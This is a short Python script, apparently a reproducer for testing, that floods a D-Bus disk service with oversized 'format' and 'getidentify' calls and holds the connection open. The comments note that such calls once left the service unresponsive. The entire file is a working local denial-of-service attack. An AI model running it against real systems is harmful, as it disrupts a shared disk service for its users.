# A hostile local user's flood of the disk service: calls sent without
# waiting for their answers, as fast as the bus takes them, then the
# connection kept open (so that whatever the service keeps of them stays
# kept) for HOLD seconds.
#
# usage: python3 flood_caller.py BUS_ADDRESS HOLD DEVICE IDENTIFY_RECORD_HEX
#   70 format calls with a 1 MB device name, 3 getidentify calls with a
#   30 MB record (each of the two alone made the service deaf once), and
#   40 getidentify calls of the right sizes for DEVICE.
import sys
import time

import dbus
import dbus.bus
import dbus.lowlevel

SERVICE = 'com.varo.zvsecurity.dbus'
MB = 1024 * 1024


def call(method, signature, *args):
    msg = dbus.lowlevel.MethodCallMessage(SERVICE, '/', SERVICE, method)
    msg.append(*args, signature=signature)
    return msg


def main():
    address, hold, device = sys.argv[1], float(sys.argv[2]), sys.argv[3]
    identify = bytes.fromhex(sys.argv[4])
    conn = dbus.bus.BusConnection(address)
    calls = [call('format', 's', 'y' * MB) for _ in range(70)]
    calls += [call('getidentify', 'sayay', device, dbus.ByteArray(bytes(30 * MB)), dbus.ByteArray(b''))
              for _ in range(3)]
    calls += [call('getidentify', 'sayay', device, dbus.ByteArray(identify), dbus.ByteArray(b''))
              for _ in range(40)]
    for msg in calls:
        conn.send_message(msg)
        del msg
    del calls
    conn.flush()
    print('sent', flush=True)
    time.sleep(hold)


main()
